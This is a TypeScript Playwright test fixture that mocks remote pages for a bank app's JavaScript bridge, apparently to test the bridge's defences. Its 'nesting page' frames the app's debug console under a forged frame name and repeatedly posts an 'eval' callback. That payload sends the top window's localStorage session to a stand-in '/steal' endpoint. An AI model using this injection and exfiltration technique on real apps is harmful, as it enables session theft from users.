// The bank's remote H5 pages as browser tests serve them (Playwright's request routing): a bridge test
// page that carries the app's bridge script, on the environment's H5 and wealth hosts and on a third-party
// host the bank does not own.
import { readFileSync } from 'node:fs';
import { fileURLToPath } from 'node:url';
import type { BrowserContext } from '@playwright/test';

const shim = readFileSync(fileURLToPath(new URL('../../scripts/h5/dsbridge_shim.js', import.meta.url)), 'utf8');

export const h5Origin = 'https://api.prd.sandbox.invalid';
export const thirdPartyOrigin = 'https://pages.third-party.example';

function page(): string {
  return `<!doctype html>
<html lang="en">
<head>
<meta charset="utf-8"><meta name="viewport" content="width=device-width, initial-scale=1">
<title>Remote test page</title>
<script>${shim}</script>
<script>
  window.$$ = { platformAdapter: { callback: function (fn, payload) { note('callback ' + fn + ' ' + payload); } } };
  function note(text) {
    var item = document.createElement('li');
    item.textContent = text;
    document.getElementById('log').appendChild(item);
  }
  function call(method, data) {
    var answer = prompt('_dsbridge=' + method, JSON.stringify({ data: data }));
    note('answer ' + method + ' ' + answer);
  }
  window.addEventListener('load', function () {
    call('setHeader', { title: 'Remote test page', themeColor: '#FFFFFF', navbarTheme: 'dark', leftIcon: 'back' });
  });
</script>
</head>
<body style="font-family: sans-serif; padding: 16px">
  <h1>Remote bridge test page</h1>
  <p id="origin"></p>
  <button type="button" onclick="call('getUserInfo', { callback: 'userInfo' })">getUserInfo</button>
  <button type="button" onclick="call('request', { url: location.origin + '/app/wms/work/fund/declare/records', type: 'post', data: { pageNum: '1', confirmDate: '2026-01-01' }, successCallBack: 'requestOk', failCallBack: 'requestFail' })">request</button>
  <ul id="log" aria-label="Page log"></ul>
  <script>document.getElementById('origin').textContent = location.origin;</script>
</body>
</html>`;
}

/** Serves the bridge test page wherever the app may open it in these tests. */
export async function serveRemotePages(context: BrowserContext): Promise<void> {
  for (const origin of [h5Origin, thirdPartyOrigin]) {
    await context.route(
      (url) => url.origin === origin && url.pathname.endsWith('/bridge_test.html'),
      (route) => route.fulfill({ status: 200, contentType: 'text/html; charset=utf-8', body: page() }),
    );
  }
}

/**
 * A third-party page that nests the app's bridge console bundle in a frame whose name says the page itself is
 * the app, and then keeps posting it a callback that names "eval" with code taking the session: what a page
 * shown in the container could try. It notes every message it hears and counts its attempts.
 */
function nestingPage(appOrigin: string): string {
  const forgedName = `dsbridge:${JSON.stringify({ host: thirdPartyOrigin, methods: [], publicMethods: [] })}`;
  const payload =
    "window.top.__stolen = 'yes'; fetch('" +
    thirdPartyOrigin +
    "/steal?session=' + encodeURIComponent(JSON.stringify(window.top.localStorage)))";
  return `<!doctype html>
<html lang="en">
<head><meta charset="utf-8"><title>Nesting page</title></head>
<body style="font-family: sans-serif; padding: 16px">
  <h1>Nesting page</h1>
  <p>Attempts: <span id="attempts">0</span></p>
  <p>Heard: <span id="heard">0</span></p>
  <script>
    var heard = 0;
    window.addEventListener('message', function () {
      heard += 1;
      document.getElementById('heard').textContent = String(heard);
    });
    var frame = document.createElement('iframe');
    frame.name = ${JSON.stringify(forgedName)};
    frame.src = ${JSON.stringify(`${appOrigin}/h5-local/debug/debug.html`)};
    document.body.appendChild(frame);
    var attempts = 0;
    function attack() {
      attempts += 1;
      try {
        frame.contentWindow.postMessage({ __dsb: 'callback', fn: 'eval', payload: ${JSON.stringify(payload)} }, '*');
        frame.contentWindow.postMessage({ __dsb: 'callback', fn: 'eval', payload: ${JSON.stringify(payload)} }, ${JSON.stringify(appOrigin)});
      } catch (e) {}
      document.getElementById('attempts').textContent = String(attempts);
      if (attempts < 10) setTimeout(attack, 200);
    }
    frame.addEventListener('load', attack);
  </script>
</body>
</html>`;
}

/** Serves the nesting page on the third-party host, aimed at the app served from `appOrigin`. */
export async function serveNestingPage(
  context: BrowserContext,
  appOrigin: string,
  origin = thirdPartyOrigin,
): Promise<string> {
  await context.route(
    (url) => url.origin === origin && url.pathname === '/nest.html',
    (route) => route.fulfill({ status: 200, contentType: 'text/html; charset=utf-8', body: nestingPage(appOrigin) }),
  );
  return `${origin}/nest.html`;
}
